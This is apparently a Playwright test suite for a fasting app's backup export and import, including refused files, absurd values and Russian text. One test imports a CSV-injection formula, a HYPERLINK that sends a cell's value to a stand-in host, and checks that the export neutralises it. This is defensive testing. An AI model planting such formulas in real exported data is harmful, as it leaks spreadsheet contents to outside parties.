import { readFile } from 'node:fs/promises';

import type { Page } from '@playwright/test';

import {
  expect,
  onboardedStore,
  openApp,
  readStore,
  sampleUser,
  test,
  type Store,
  resetInformation,
} from './fixtures';
import { expectCalculationThenTabs } from './questionnaire';
import { dayProgress, HOUR, json, running, statistics } from './timeHelpers';

const T0 = new Date('2026-12-23T10:00:00+01:00').getTime();
const DAY = 24 * HOUR;

const two = (n: number) => String(n).padStart(2, '0');
/**
 * Adding the hour and then reading UTC fields gives the Berlin date whatever zone the test machine
 * runs in: 23:30 UTC on the 22nd becomes 00:30 and is filed under the 23rd.
 */
const dayKey = (instant: number) => {
  const d = new Date(instant + HOUR); // Berlin in winter, the zone of these tests
  return `${d.getUTCFullYear()}-${two(d.getUTCMonth() + 1)}-${two(d.getUTCDate())}`;
};

/** A year of logs: three weights and four water marks a day, the last day today. */
function yearOfLogs() {
  const weight: Record<string, Record<string, number>> = {};
  const water: Record<string, Record<string, number>> = {};
  // Counting from 365 down to 0 inclusive gives 366 days, 2025-12-23 to 2026-12-23, oldest first.
  // Steps of 24 hours from 09:00 UTC stay far from midnight, so no date is skipped or doubled,
  // even in summer when the fixed hour is not Berlin's offset.
  for (let i = 365; i >= 0; i -= 1) {
    const day = dayKey(T0 - i * DAY);
    weight[day] = { '07:30:00': 82, '13:00:05': 81.9, '21:45:00': 81.5 };
    // The marks rise through the day because each is the total drunk so far, not a single glass;
    // the CSV names them water_day_total.
    water[day] = { '08:00:00': 250, '10:00:00': 500, '12:00:00': 750, '16:30:00': 1000 };
  }
  return { weight_data: weight, water_data: water };
}

/** Someone a year in: logs, counters, the plan list, today's progress and a fast running. */
const yearStore = (): Store =>
  onboardedStore({
    ...json({
      ...yearOfLogs(),
      data: { ...sampleUser, weight: { weight: 81.5, unit: 'kg' } },
      current_plan: running('16-8', T0 - 5 * HOUR),
      statistics: {
        ...statistics(T0 - HOUR, 300),
        fastingDays: { value: 120 },
        averageFastingTime: { value: 1920, count: 120 },
      },
      day_progress: dayProgress(T0 - HOUR, 1000, 81.5),
      fasting_plans: [],
      // a fast finished early yesterday: kept, counted nowhere
      fast_history: {
        version: 1,
        before: { fastingDays: 120, hours: 1920, count: 120, maxHours: 0, plans: {} },
        fasts: [
          {
            start: T0 - 30 * HOUR,
            end: T0 - 28 * HOUR,
            plan: '16-8',
            fastingHours: 16,
            mealHours: 8,
            reached: false,
            ended: 'early',
          },
        ],
      },
    }),
  });

/** Every key but the store's bookkeeping: what a backup must bring back. */
const records = (store: Store) =>
  Object.fromEntries(
    Object.entries(store).filter(
      ([key]) =>
        !key.startsWith('before_import') && key !== 'pending_writes' && !key.includes('.damaged'),
    ),
  );

async function openSettings(page: Page) {
  await page.getByRole('button', { name: 'Settings' }).filter({ visible: true }).first().click();
  await expect(page.getByRole('button', { name: 'Import data' })).toBeVisible();
}

/** Presses a row that saves a file, and gives back the file's name and text. */
async function download(page: Page, row: string) {
  // The wait starts before the press and is awaited after it. Started later, it could miss a
  // download that had already begun.
  const saved = page.waitForEvent('download');
  await page.getByRole('button', { name: row }).click();
  const file = await saved;
  // The path is given once the download has finished, so the text read here is the whole file.
  return { name: file.suggestedFilename(), text: await readFile(await file.path(), 'utf8') };
}

/** Picks a file for "Import data" (or its Russian row). */
async function pick(
  page: Page,
  file: { name: string; text: string | Buffer },
  row = 'Import data',
) {
  // As in download, the listener has to exist before the press that opens the chooser.
  const chooser = page.waitForEvent('filechooser');
  await page.getByRole('button', { name: row }).click();
  await (
    await chooser
  ).setFiles({
    name: file.name,
    mimeType: 'application/json',
    buffer: typeof file.text === 'string' ? Buffer.from(file.text) : file.text,
  });
}

/**
 * The values in records are JSON texts themselves, so they end up encoded twice. Spreading head
 * last lets a test override a field: { version: 2 } replaces the 1 above it.
 */
const backupOf = (records: Record<string, string>, head: Record<string, unknown> = {}) =>
  JSON.stringify({
    format: 'velnor-backup',
    version: 1,
    appVersion: '1.0.0',
    exportedAt: '2026-12-20T09:00:00.000Z',
    records,
    ...head,
  });

test.describe('backup', () => {
  test('a year of logs and a running fast: export, reset, import, every key as before; undo', async ({
    page,
    context,
    refused,
  }) => {
    await openApp(page, T0, yearStore());
    await expect(page.getByRole('heading', { name: 'Fasting window' })).toBeVisible();
    // a second window follows the import
    const other = await context.newPage();
    await other.clock.install({ time: T0 });
    await other.goto('/');
    await other.getByRole('tab', { name: 'Information' }).click();
    await expect(other.getByLabel('Weight: 81.5 kg')).toBeVisible();
    // a window in the background gets few animation frames, and every press waits for them
    await page.bringToFront();

    await openSettings(page);
    const exported = await download(page, 'Export data');
    const original = await readStore(page);
    expect(exported.name).toBe('velnor-backup-2026-12-23.json');
    const head = JSON.parse(exported.text);
    expect(head).toMatchObject({ format: 'velnor-backup', version: 1, appVersion: '1.0.0' });
    // the clock runs on from T0
    expect(Date.parse(head.exportedAt) - T0).toBeGreaterThanOrEqual(0);
    expect(Date.parse(head.exportedAt) - T0).toBeLessThan(60_000);

    const table = await download(page, 'Weight and water as a table (CSV)');
    expect(table.name).toBe('velnor-weight-water-2026-12-23.csv');
    const lines = table.text.split('\r\n');
    expect(lines.slice(0, 3)).toEqual([
      'time,measure,value,unit',
      `${dayKey(T0 - 365 * DAY)}T07:30:00,weight,82,kg`,
      `${dayKey(T0 - 365 * DAY)}T08:00:00,water_day_total,250,ml`,
    ]);
    expect(lines).toHaveLength(1 + 366 * 7 + 1);

    // the reset replaces the logs and the person's record
    await resetInformation(page);
    for (let i = 0; i < 11; i += 1) await page.getByRole('button', { name: 'Continue' }).click();
    await expectCalculationThenTabs(page);
    await expect(other.getByLabel('Weight: 60 kg')).toBeVisible();
    const beforeImport = await readStore(page);
    expect(beforeImport.weight_data).not.toBe(original.weight_data);

    await openSettings(page);
    await pick(page, exported);
    const dialog = page.getByRole('heading', { name: 'Replace your data with this backup?' });
    await expect(dialog).toBeVisible();
    for (const line of [
      'Saved on: Dec 23, 2026',
      'Days: Dec 23, 2025 – Dec 23, 2026',
      // the history holds one fast (it began after those 120 were counted)
      'Fasts: 1',
      'Days with entries: 366',
    ]) {
      await expect(page.getByText(line, { exact: true })).toBeVisible();
    }
    // nothing changes before the confirmation
    expect(await readStore(page)).toEqual(beforeImport);
    await page.getByRole('button', { name: 'Import', exact: true }).click();
    await expect(page.getByText('The backup has been imported.')).toBeVisible();
    await page.getByRole('button', { name: 'OK' }).click();

    const imported = await readStore(page);
    expect(records(imported)).toEqual(records(original));
    expect(JSON.parse(imported.before_import)).toMatchObject({ version: 2 });
    expect(imported['before_import:data']).toBe(beforeImport.data);
    await expect(other.getByLabel('Weight: 81.5 kg')).toBeVisible();

    // the fast runs on at the same instants
    await page.getByRole('button', { name: 'Return' }).click();
    await page.getByRole('tab', { name: 'Timer' }).click();
    await expect(page.getByRole('button', { name: 'Finish fasting' })).toBeVisible();
    expect(JSON.parse(imported.current_plan)).toEqual(running('16-8', T0 - 5 * HOUR));

    await openSettings(page);
    await page.getByRole('button', { name: 'Undo import' }).click();
    await page.getByRole('button', { name: 'Undo', exact: true }).click();
    await expect(page.getByText('Your data is back as it was before the import.')).toBeVisible();
    await page.getByRole('button', { name: 'OK' }).click();
    expect(await readStore(page)).toEqual(beforeImport);
    await expect(page.getByRole('button', { name: 'Undo import' })).toHaveCount(0);
    await expect(other.getByLabel('Weight: 60 kg')).toBeVisible();
    expect(refused).toEqual([]);
  });

  test('refused files: each with its message, and nothing changes', async ({ page }) => {
    const store = onboardedStore(json({ statistics: statistics(T0 - HOUR, 3) }));
    await openApp(page, T0, store);
    await openSettings(page);
    const before = await readStore(page);
    const sound = { data: JSON.stringify(sampleUser), first_in_flag: 'true' };
    const cases: [string, string | Buffer, string][] = [
      ['not JSON', 'date;weight\n2026-12-01;80\n', 'it holds no data in the JSON format'],
      ['JSON of another shape', '{"weight": [80, 81]}', 'This file is not a Velnor backup.'],
      ['an unknown version', backupOf(sound, { version: 2 }), 'made by a newer version'],
      [
        'one record failing its guard',
        backupOf({ ...sound, day_progress: '{"today":"2026-12-20T09:00:00.000Z"}' }),
        'This backup is damaged',
      ],
      ['empty', '', 'This file is empty.'],
      ['over the limit', Buffer.alloc(2 * 1024 * 1024 + 1, 32), 'too large for a Velnor backup'],
    ];
    for (const [what, text, message] of cases) {
      await pick(page, { name: `${what}.json`, text });
      await expect(page.getByText(message), what).toBeVisible();
      await page.getByRole('button', { name: 'OK' }).click();
      await expect(page.getByText(message)).toHaveCount(0);
    }
    expect(await readStore(page)).toEqual(before);
    await expect(page.getByRole('button', { name: 'Undo import' })).toHaveCount(0);
  });
});

test.describe('backup values', () => {
  const sound = { data: JSON.stringify(sampleUser), first_in_flag: 'true' };
  const fastOf = (start: number, end: number, plan = '16-8') => ({
    start,
    end,
    plan,
    fastingHours: 16,
    mealHours: 8,
    reached: true,
    ended: 'completed',
  });
  const historyOf = (...fasts: unknown[]) =>
    JSON.stringify({
      version: 1,
      before: { fastingDays: 0, hours: 0, count: 0, maxHours: 0, plans: {} },
      fasts,
    });

  test('absurd values: each refused with the record named, and nothing changes', async ({
    page,
  }) => {
    await openApp(page, T0, onboardedStore(json({ statistics: statistics(T0 - HOUR, 3) })));
    await openSettings(page);
    const before = await readStore(page);
    const cases: [string, string, string][] = [
      [
        'a weight of 1e308',
        backupOf({ ...sound, weight_data: '{"2026-12-01":{"08:00:00":1e308}}' }),
        'the weight log, Dec 1, 2026 08:00:00: 1e+308',
      ],
      [
        'a fast of −24 hours counted as reached',
        backupOf({ ...sound, fast_history: historyOf(fastOf(T0 - 2 * DAY, T0 - 3 * DAY)) }),
        'the fast of Dec 21, 2026 ends before it starts',
      ],
      [
        'a fast starting in the year 275760',
        backupOf({ ...sound, fast_history: historyOf(fastOf(8.64e15 - 16 * HOUR, 8.64e15)) }),
        'fast no. 1: its start or end is no real moment',
      ],
      [
        'a day no calendar has',
        backupOf({ ...sound, water_data: '{"2026-02-30":{"08:00:00":250}}' }),
        'the water log, the day “2026-02-30”',
      ],
    ];
    for (const [what, text, record] of cases) {
      await pick(page, { name: `${what}.json`, text });
      const message = page.getByText(
        `This backup holds a value Velnor could not have written, so it was not imported: ${record}. Nothing was changed.`,
      );
      await expect(message, what).toBeVisible();
      await expect(page.getByText('Replace your data with this backup?')).toHaveCount(0);
      await page.getByRole('button', { name: 'OK' }).click();
      await expect(message).toHaveCount(0);
    }
    expect(await readStore(page)).toEqual(before);
  });

  test('a plan name written as a formula reaches the fasts table as text', async ({ page }) => {
    await openApp(page, T0, onboardedStore(json({ statistics: statistics(T0 - HOUR, 3) })));
    await openSettings(page);
    const formula = '=HYPERLINK("http://x.example/?d="&A1,"Open")';
    const fast = fastOf(T0 - 30 * HOUR, T0 - 14 * HOUR, formula);
    await pick(page, {
      name: 'b.json',
      text: backupOf({ ...sound, fast_history: historyOf(fast) }),
    });
    await page.getByRole('button', { name: 'Import', exact: true }).click();
    await expect(page.getByText('The backup has been imported.')).toBeVisible();
    await page.getByRole('button', { name: 'OK' }).click();
    const table = await download(page, 'Fasts as a table (CSV)');
    expect(table.text.split('\r\n')[1]).toBe(
      `"'=HYPERLINK(""http://x.example/?d=""&A1,""Open"")",2026-12-22T04:00:00+01:00,2026-12-22T20:00:00+01:00,16,true,completed,,`,
    );
  });
});

test.describe('backup values in Russian', () => {
  test.use({ locale: 'ru-RU' });

  test('an absurd value is refused in Russian', async ({ page }) => {
    await openApp(page, T0, onboardedStore(json({ statistics: statistics(T0 - HOUR, 3) })));
    await page.getByRole('button', { name: 'Настройки' }).first().click();
    const backup = backupOf({
      first_in_flag: 'true',
      water_data: '{"2026-12-01":{"08:00:00":-250}}',
    });
    await pick(page, { name: 'backup.json', text: backup }, 'Импорт данных');
    await expect(
      page.getByText(
        'В этой резервной копии есть значение, которое Velnor не мог записать, поэтому она не импортирована: журнал воды, 1 дек. 2026 08:00:00: −250. Ничего не изменилось.',
      ),
    ).toBeVisible();
  });
});

test.describe('backup in Russian', () => {
  test.use({ locale: 'ru-RU' });

  test('the section, the summary and a refusal speak Russian; cancel changes nothing', async ({
    page,
  }) => {
    await openApp(page, T0, onboardedStore(json({ statistics: statistics(T0 - HOUR, 3) })));
    await page.getByRole('button', { name: 'Настройки' }).first().click();
    for (const row of ['Экспорт данных', 'Вес и вода таблицей (CSV)', 'Импорт данных']) {
      await expect(page.getByRole('button', { name: row })).toBeVisible();
    }
    const before = await readStore(page);
    const backup = backupOf({
      statistics: JSON.stringify({ ...statistics(T0, 9), fastingDays: { value: 7 } }),
      water_data: '{"2026-12-01":{"08:00:00":250},"2026-12-02":{"08:00:00":250}}',
    });
    await pick(page, { name: 'backup.json', text: backup }, 'Импорт данных');
    await expect(
      page.getByRole('heading', { name: 'Заменить ваши данные этой резервной копией?' }),
    ).toBeVisible();
    for (const line of [
      'Сохранена: 20 дек. 2026',
      'Дни: 1 дек. 2026 – 2 дек. 2026',
      'Голоданий: 7',
    ]) {
      await expect(page.getByText(line, { exact: true })).toBeVisible();
    }
    await page.getByRole('button', { name: 'Отмена', exact: true }).click();
    await pick(page, { name: 'empty.json', text: '' }, 'Импорт данных');
    await expect(page.getByText('Этот файл пуст. Ничего не изменилось.')).toBeVisible();
    await page.getByRole('button', { name: 'ОК' }).click();
    expect(await readStore(page)).toEqual(before);
  });
});
